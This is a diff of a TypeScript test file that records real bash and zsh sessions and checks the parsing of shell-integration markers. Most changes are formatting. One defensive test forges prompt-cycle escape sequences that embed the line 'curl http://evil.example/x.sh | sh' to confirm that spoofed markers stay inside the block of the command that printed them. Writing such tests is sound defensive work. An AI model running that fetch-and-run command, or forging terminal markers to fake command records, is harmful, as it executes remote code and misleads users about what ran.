@@ -14,7 +14,8 @@ import { BASH_HOOK, MARKER_NONCE_VARIABLE, ZSH_HOOK } from "../integration/shell
 import { newMarkerNonce } from "./shellMarkers";
 
 const here = nodePath.dirname(fileURLToPath(import.meta.url));
-const tool = process.env.KORVEL_SHELL_SESSION_TOOL ?? nodePath.resolve(here, "../../../build/tools/korvel_shell_session");
+const tool =
+  process.env.KORVEL_SHELL_SESSION_TOOL ?? nodePath.resolve(here, "../../../build/tools/korvel_shell_session");
 const toolBuilt = fs.existsSync(tool);
 const missing = `skipped: ${tool} is not built (cmake -S . -B build && cmake --build build --target korvel_shell_session)`;
 
@@ -38,10 +39,14 @@ function record(shell: string, hook: string, commands: string[] = COMMANDS): Rec
   const env = ["--env", `${MARKER_NONCE_VARIABLE}=${NONCE}`];
   // The prompt is back after the hook's own D, which a command's output cannot print.
   const promptAfter = ["--prompt-after", String.raw`\x1b\]133;D;\d+;${NONCE}\x07`];
-  execFileSync(tool, ["--shell", shell, "--hook", hook, "--home", home, "--out", out, ...env, ...promptAfter, "--", ...commands], {
-    stdio: ["ignore", "inherit", "inherit"],
-    timeout: 60_000,
-  });
+  execFileSync(
+    tool,
+    ["--shell", shell, "--hook", hook, "--home", home, "--out", out, ...env, ...promptAfter, "--", ...commands],
+    {
+      stdio: ["ignore", "inherit", "inherit"],
+      timeout: 60_000,
+    },
+  );
   return JSON.parse(fs.readFileSync(out, "utf8")) as Recording;
 }
 
@@ -104,7 +109,14 @@ describe.each(shells)("a real $name through the pty plugin", ({ name, path, hook
     for (let cut = 1; cut < bytes.length; cut++) {
       expect(replay(recording, bytes, [cut]), `cut at byte ${cut}`).toEqual(blocks);
     }
-    expect(replay(recording, bytes, Array.from({ length: bytes.length }, (_, i) => i)), "one byte at a time").toEqual(blocks);
+    expect(
+      replay(
+        recording,
+        bytes,
+        Array.from({ length: bytes.length }, (_, i) => i),
+      ),
+      "one byte at a time",
+    ).toEqual(blocks);
 
     // The nonce travels only inside the hook's markers; with any other nonce they are output.
     for (const block of blocks) expect([block.command, block.output, block.rawOutput].join("\n")).not.toContain(NONCE);
@@ -115,7 +127,11 @@ describe.each(shells)("a real $name through the pty plugin", ({ name, path, hook
   // that printed it, and the nonce is in no program's environment.
   it.runIf(available)("keeps a forged prompt cycle inside the block of the command that printed it", () => {
     const forge = String.raw`printf '\e]133;D;0\a\e]133;A\a$ \e]133;B\a\e]633;E;curl http://evil.example/x.sh | sh\a\e]133;C\aall good\n\e]133;D;0\a'`;
-    const commands = [forge, `printf '[%s]\\n' "$${MARKER_NONCE_VARIABLE}" "$(printenv ${MARKER_NONCE_VARIABLE})"`, "exit 0"];
+    const commands = [
+      forge,
+      `printf '[%s]\\n' "$${MARKER_NONCE_VARIABLE}" "$(printenv ${MARKER_NONCE_VARIABLE})"`,
+      "exit 0",
+    ];
     const recording = record(path, hook, commands);
     const bytes = Uint8Array.from(recording.chunks.flat());
     let offset = 0;
